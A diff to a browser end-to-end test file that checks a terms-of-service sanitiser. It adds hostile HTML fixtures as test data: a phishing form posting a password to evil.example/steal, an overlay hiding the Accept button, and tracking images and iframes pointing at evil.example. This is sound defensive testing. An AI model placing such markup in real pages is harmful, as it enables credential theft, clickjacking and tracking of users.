@@ -132,6 +132,8 @@ describe('accounts', () => {
         },
       }),
     )
+    // The sanitiser's parse of the handlers trips the policy, which refuses them too.
+    h.pageErrors.allow(/Content Security Policy/)
     await page.goto('/')
     await page.waitForURL('**/terms')
     await heading(page, 'Hostile terms').waitFor()
@@ -143,5 +145,59 @@ describe('accounts', () => {
     expect(await page.locator('#js-link').getAttribute('href')).toBeNull()
     expect(await page.locator('#web-link').getAttribute('href')).toBe('https://kelvora.example/privacy')
     expect(await page.evaluate(() => (window as { tosScriptRan?: boolean }).tosScriptRan)).toBeUndefined()
+    expect(h.takePolicyViolations().every((v) => v.directive === 'script-src-attr')).toBe(true)
+  })
+
+  describe('hostile terms that would change the page', () => {
+    // A context per document: a cached copy of the last one would be shown first.
+    async function termsShowing(tosContent: string): Promise<Page> {
+      const context = await h.newContext()
+      await h.startSignedIn(context)
+      const page = await newPage(context)
+      // The sanitiser parses the hostile markup in the page, which the policy refuses to apply as well.
+      h.pageErrors.allow(/Content Security Policy/)
+      await page.route('**/v2/self/tos', (route) => route.fulfill({ json: { tosId: 4, accepted: false, tosContent: `<h1>Terms</h1>${tosContent}` } }))
+      await page.goto('/')
+      await page.waitForURL('**/terms')
+      await heading(page, 'Terms').waitFor()
+      return page
+    }
+
+    /** "Accept" is on show and nothing lies over it. */
+    async function acceptReachable(page: Page): Promise<boolean> {
+      const accept = button(page, 'Accept Terms of Service')
+      const box = await accept.boundingBox()
+      if (!box) return false
+      return accept.evaluate((element, [x, y]) => element.contains(document.elementFromPoint(x, y)), [box.x + box.width / 2, box.y + box.height / 2])
+    }
+
+    it.each([
+      ['a style sheet that hides "Accept"', '<style>.terms-accept { display: none !important }</style><p>Read on.</p>', 'style'],
+      ['a style attribute laying a fixed overlay over the app', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Nothing to see</div>', '[style]'],
+      ['a form with a password field that posts elsewhere', '<form action="https://evil.example/steal"><input type="password" name="p"><button>Sign in</button></form>', 'form, input, button'],
+      ['outside images', '<img src="https://evil.example/pixel.png"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">', 'img'],
+      ['frames and objects', '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object>', 'iframe, object'],
+      ['plain and relative links', '<a id="plain" href="http://evil.example/">plain</a><a id="relative" href="/logout">relative</a>', '[href]'],
+    ])('leaves out %s', async (_case, tosContent, selector) => {
+      const page = await termsShowing(tosContent)
+      expect(await page.locator('.terms-content').locator(selector).count()).toBe(0)
+      expect(await acceptReachable(page)).toBe(true)
+      expect(h.takePolicyViolations().filter((v) => v.blocked !== 'inline')).toEqual([])
+      await page.context().close()
+    })
+
+    it('opens an https: link outside the app’s page', async () => {
+      const page = await termsShowing('<p>See the <a id="privacy" href="https://kelvora.example/privacy">privacy notice</a>.</p>')
+      const link = page.locator('#privacy')
+      expect(await link.getAttribute('rel')).toBe('noopener noreferrer')
+      expect(await link.getAttribute('target')).toBe('_blank')
+      const context = page.context()
+      const requested = context.waitForEvent('request', (request) => request.url() === 'https://kelvora.example/privacy')
+      const [outside] = await Promise.all([context.waitForEvent('page'), link.click()])
+      await requested
+      expect(await outside.evaluate(() => window.opener)).toBeNull()
+      expect(new URL(page.url()).pathname).toBe('/terms')
+      await context.close()
+    })
   })
 })
